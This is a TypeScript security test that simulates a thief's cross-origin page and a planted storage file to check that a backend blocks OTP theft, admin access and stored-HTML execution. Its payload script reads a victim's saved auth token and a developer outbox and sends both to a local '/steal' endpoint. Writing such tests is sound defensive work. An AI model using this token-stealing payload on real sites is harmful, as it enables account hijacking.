// A page of another origin on the same machine tries what a thief would: ask the backend for a
// victim's sign-in code and read it from the developer outbox, or plant a page in a storage
// bucket that, opened on the app's origin, reads the victim's saved sign-in. Both fail.
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { BrowserContext, Request } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { adminSql, backend, freshEmail, signUp, type SignedIn } from '../support/backend-client';
import { browser, PHONE } from '../support/browser';

let EVIL = '';
let ctx: BrowserContext;
let thiefSite: http.Server;
const stolen: string[] = [];

beforeAll(async () => {
  // The thief's own site on another port of the same machine: his page, and the address his
  // planted scripts send what they read to.
  thiefSite = http.createServer((req, res) => {
    const url = new URL(req.url ?? '/', EVIL);
    if (url.pathname === '/steal') {
      stolen.push(url.searchParams.get('d') ?? '');
      res.writeHead(204).end();
    } else res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(THIEF_PAGE(backend().url));
  });
  await new Promise<void>((resolve) => thiefSite.listen(0, '127.0.0.1', resolve));
  EVIL = `http://localhost:${(thiefSite.address() as AddressInfo).port}`;
  ctx = await (await browser()).newContext({ viewport: PHONE, isMobile: true, hasTouch: true, timezoneId: 'Asia/Kolkata', acceptDownloads: true });
});
afterAll(async () => {
  await ctx?.close();
  await new Promise((resolve) => thiefSite?.close(resolve));
});

const THIEF_PAGE = (api: string) => `<!doctype html><meta charset="utf-8"><title>offer</title>
<script src="${api}/js/config.js"></script>
<script>
(async () => {
  const out = {};
  const victim = new URLSearchParams(location.search).get('victim');
  try {
    const r = await fetch('${api}/auth/v1/otp', { method: 'POST', headers: { apikey: HA_CONFIG.SUPABASE_ANON_KEY, 'content-type': 'application/json' }, body: JSON.stringify({ email: victim, create_user: true }) });
    out.otp = r.status;
  } catch (e) { out.otp = 'blocked'; }
  try { out.outbox = await (await fetch('${api}/_dev/outbox')).text(); } catch (e) { out.outbox = 'blocked'; }
  try {
    const r = await fetch('${api}/_admin/sql', { method: 'POST', headers: { authorization: 'Bearer ' + HA_CONFIG.SUPABASE_ANON_KEY, 'content-type': 'application/json' }, body: '{"sql":"select 1"}' });
    out.admin = r.status;
  } catch (e) { out.admin = 'blocked'; }
  window.out = out;
})();
</script>`;

describe('a page of another origin', () => {
  test('asks for a victim\'s code but cannot read it from the outbox or reach the administration', async () => {
    const victim = freshEmail();
    const page = await ctx.newPage();
    await page.goto(`${EVIL}/offer?victim=${encodeURIComponent(victim)}`);
    const out = await (await page.waitForFunction(() => (window as any).out)).jsonValue();
    // Asking for a code is what any page may do, as on the hosted service; reading it is not.
    expect(out).toEqual({ otp: 200, outbox: 'blocked', admin: 'blocked' });
    await page.close();
  });
});

describe('a planted file opened on the app\'s origin', () => {
  let thief: SignedIn;
  const KEY = () => `sb-${new URL(backend().url).hostname.split('.')[0]}-auth-token`;
  const payload = () => `<!doctype html><script>
    fetch('/_dev/outbox').then((r) => r.text()).catch(() => 'none').then((box) => {
      new Image().src = '${EVIL}/steal?d=' + encodeURIComponent((localStorage.getItem('${KEY()}') || 'none') + box);
    });
    document.title = 'ran';
  </script>`;

  beforeAll(async () => {
    thief = await signUp();
    // The victim's app has his sign-in saved on the app's origin.
    const victim = await signUp();
    const app = await ctx.newPage();
    await app.goto(backend().url + '/js/config.js');
    const { data } = await victim.sb.auth.getSession();
    await app.evaluate(([k, v]) => localStorage.setItem(k, v), [KEY(), JSON.stringify(data.session)]);
    await app.close();
  });

  test('cannot be stored as a page', async () => {
    const { error } = await thief.sb.storage.from('ad-media').upload(`${thief.id}/offer.html`, new Blob([payload()], { type: 'text/html' }));
    expect(error).toMatchObject({ status: 415 });
  });

  test('stored as a picture, it opens as one and runs nothing', async () => {
    const path = `${thief.id}/offer.png`;
    expect((await thief.sb.storage.from('ad-media').upload(path, new Blob([payload()], { type: 'image/png' }))).error).toBeNull();
    const link = (await thief.sb.storage.from('ad-media').createSignedUrl(path, 600)).data!.signedUrl;
    const page = await ctx.newPage();
    const requests: string[] = [];
    page.on('request', (r: Request) => requests.push(r.url()));
    const res = await page.goto(link, { waitUntil: 'load' });
    expect(res!.headers()['content-type']).toBe('image/png');
    expect(await page.title()).not.toBe('ran');
    expect(requests.filter((u) => !u.startsWith(link.split('?')[0]))).toEqual([]);
    expect(stolen).toEqual([]);
    await page.close();
  });

  test('stored as a page before the bucket had its type list, it comes as a download and runs nothing', async () => {
    const path = `${thief.id}/old-offer`;
    expect((await thief.sb.storage.from('ad-media').upload(path, new Blob([payload()], { type: 'image/png' }))).error).toBeNull();
    await adminSql(`update storage.objects set metadata = jsonb_set(metadata, '{mimetype}', '"text/html"') where bucket_id = 'ad-media' and name = $1`, [path]);
    const link = (await thief.sb.storage.from('ad-media').createSignedUrl(path, 600)).data!.signedUrl;
    const page = await ctx.newPage();
    const [download] = await Promise.all([page.waitForEvent('download'), page.goto(link).catch(() => null)]);
    expect(download.suggestedFilename()).toBe('old-offer');
    expect(stolen).toEqual([]);
    await page.close();
  });
});
